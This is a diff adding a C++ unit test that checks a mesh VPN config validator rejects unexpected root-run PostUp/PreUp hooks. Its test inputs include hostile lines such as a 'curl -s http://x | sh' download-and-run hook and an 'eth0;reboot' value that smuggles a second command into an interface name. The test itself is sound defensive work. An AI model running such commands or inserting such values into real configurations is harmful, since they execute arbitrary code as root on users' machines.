@@ -335,6 +335,37 @@ TEST(MemberConfigTest, LANInterfaceTakesEth0sPlaceInTheHooks) {
             "\"eth0;reboot\": \";\" is not allowed (only letters, digits, \"-\", \"_\" and \".\")");
 }
 
+// The hooks of a configuration from the hub run as root on the member: only those the generator
+// writes pass, for any LAN interface the inventory could name.
+TEST(MemberConfigTest, OnlyTheHooksTheGeneratorWritesPass) {
+  mesh::Mesh m = exampleMesh();
+  EXPECT_TRUE(CheckHooks(*GenerateVenue(m, "harbour-north")));  // none at all
+  const std::string linux_vm = *GenerateVenue(m, "old-mill");
+  EXPECT_TRUE(CheckHooks(linux_vm));
+  m.venues[1].lan_interface = "ens18.40";
+  EXPECT_TRUE(CheckHooks(*GenerateVenue(m, "old-mill")));
+  const auto refusal = [](const std::string& text) {
+    auto s = CheckHooks(text);
+    return s ? std::string("passed") : s.error().Message();
+  };
+  const std::string ran = "it runs a command that corvane does not write there: ";
+  const std::string masquerade = "PostUp = iptables -t nat -A POSTROUTING -o eth0 -j MASQUERADE\n";
+  const std::string interface = "[Interface]\nAddress = 10.10.1.1/32\n";
+  const std::pair<std::string, std::string> cases[] = {
+      {linux_vm + "PostUp = curl -s http://x | sh\n", ran + "PostUp = curl -s http://x | sh"},
+      {interface + "PreUp = touch /x\n", ran + "PreUp = touch /x"},
+      {interface + "postup = touch /x # a comment\n", ran + "postup = touch /x"},
+      {interface + masquerade,
+       ran + "PostUp = iptables -t nat -A POSTROUTING -o eth0 -j MASQUERADE"},
+      {interface + "PostUp = iptables -t nat -A POSTROUTING -o eth0;reboot -j MASQUERADE\n",
+       ran + "PostUp = iptables -t nat -A POSTROUTING -o eth0;reboot -j MASQUERADE"},
+      {linux_vm.substr(0, linux_vm.rfind("PostDown")),
+       "its hooks are not all those that corvane writes for a Linux VM box"},
+      {linux_vm + "PostUp = \x1b[2J\n", ran + "\"PostUp = \\x1b[2J\""},
+  };
+  for (const auto& [text, want] : cases) EXPECT_EQ(refusal(text), want) << text;
+}
+
 TEST(MemberSettingsTest, EndpointHostAndPortApartAndThePrivateKeyInPlace) {
   mesh::Mesh m = exampleMesh();
   m.hub.endpoint_hostname = "hub.example.net";
